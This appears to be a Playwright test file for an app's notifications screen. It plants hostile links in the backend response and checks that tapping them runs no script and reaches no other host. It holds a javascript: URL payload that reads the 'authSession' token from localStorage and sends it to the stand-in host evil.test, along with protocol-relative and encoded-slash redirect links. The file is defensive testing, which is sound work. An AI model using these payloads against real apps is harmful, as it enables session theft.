/*
 * Checks what a tap on a notification does for each kind of link the backend might deliver. Before
 * every test plantNotifications adds the planted entries to the real notifications answer, then
 * the test signs in and opens the list. The tests tap entries by title and look at the path, the
 * addresses opened outside the app and, for the hostile ones, foreign requests and a marker on
 * window.
 */
import type { Page } from '@playwright/test';

import { expect, login, test } from './fixtures';
import { openedUrls } from './support/external';
import { idlePage } from './support/settled';

// A notification's link is named by its content: title, text and time.
const linkTitled = (page: Page, title: string) =>
  page.getByRole('link').filter({ has: page.getByText(title, { exact: true }) });

// Notification links are data from the backend. These journeys put hostile ones
// into the list the way a rewriting proxy would, and tap them.
const steal =
  "javascript://%0Awindow.__pwned=1;fetch('http://evil.test/steal?t='+encodeURIComponent(localStorage.getItem('authSession')))";

/**
 * Schemes ignore case, hence the second spelling. "//evil.test/…" starts with a slash like an app
 * path, yet browsers read it as another host; in the fourth link %2F is an encoded slash, so
 * decoding it gives "///evil.test".
 */
const planted = [
  { title: 'Skript-Link', link: steal },
  { title: 'Skript-Link groß', link: 'JavaScript:window.__pwned=2' },
  { title: 'Fremder Host', link: '//evil.test/deployments' },
  { title: 'Fremder Host verschlüsselt', link: '/%2F%2Fevil.test' },
  { title: 'Webseite', link: 'https://example.com/news' },
  { title: 'App-Link', link: '/events' },
];

async function plantNotifications(page: Page) {
  await page.route('**/graphql/', async (route) => {
    // Other operations share this address and pass through untouched.
    if (route.request().postDataJSON()?.operationName !== 'notifications') return route.fallback();
    const response = await route.fetch();
    const json = await response.json();
    // The real entries stay, with the planted ones on top in the order of the list above.
    json.data.appNotifications.unshift(
      ...planted.map((entry, index) => ({
        __typename: 'AppNotification',
        id: `planted-${index}`,
        text: 'Eingeschleust',
        creationTime: new Date().toISOString(),
        ...entry,
      })),
    );
    // Status and headers come from the real response; only the body is replaced.
    await route.fulfill({ response, json });
  });
}

/** Requests that leave the app's own origin. */
function foreignRequests(page: Page, origin: string): string[] {
  // The caller gets the live array, which keeps filling after the return, so it must be set up
  // before the taps and read after them.
  const foreign: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).origin !== origin) foreign.push(request.url());
  });
  return foreign;
}

test.beforeEach(async ({ page }) => {
  // Has to come before the sign-in, as the app may ask for notifications from then on.
  await plantNotifications(page);
  await login(page);
  await page.getByRole('button', { name: 'Benachrichtigungen' }).click();
  await expect(page).toHaveURL(/\/notifications$/);
});

test('a tap on a script link or another host runs nothing, loads nothing and stays on the list', async ({
  page,
  backend,
}) => {
  const foreign = foreignRequests(page, new URL(backend.url).origin);
  const hostile = ['Skript-Link', 'Skript-Link groß', 'Fremder Host', 'Fremder Host verschlüsselt'];

  for (const title of hostile) {
    // Not offered as a link at all.
    await expect(linkTitled(page, title)).toHaveCount(0);
    await page.getByText(title, { exact: true }).click();
  }
  // Anything the taps set off has run once the page is idle again.
  await idlePage(page);

  expect(new URL(page.url()).pathname).toBe('/notifications');
  // Either script would set this to 1 or 2, so undefined means that neither ran.
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  expect(await openedUrls(page)).toEqual([]);
  expect(foreign).toEqual([]);
});

test('a web address opens outside the app, and the app stays where it is', async ({ page }) => {
  await linkTitled(page, 'Webseite').click();

  await expect.poll(() => openedUrls(page)).toEqual(['https://example.com/news']);
  expect(new URL(page.url()).pathname).toBe('/notifications');
});

test('a tap on an app path opens that screen in the app', async ({ page }) => {
  await linkTitled(page, 'App-Link').click();

  await expect.poll(() => new URL(page.url()).pathname).toBe('/events');
  await expect(page.getByRole('tab', { name: 'Events' })).toHaveAttribute('aria-selected', 'true');
  expect(await openedUrls(page)).toEqual([]);
});
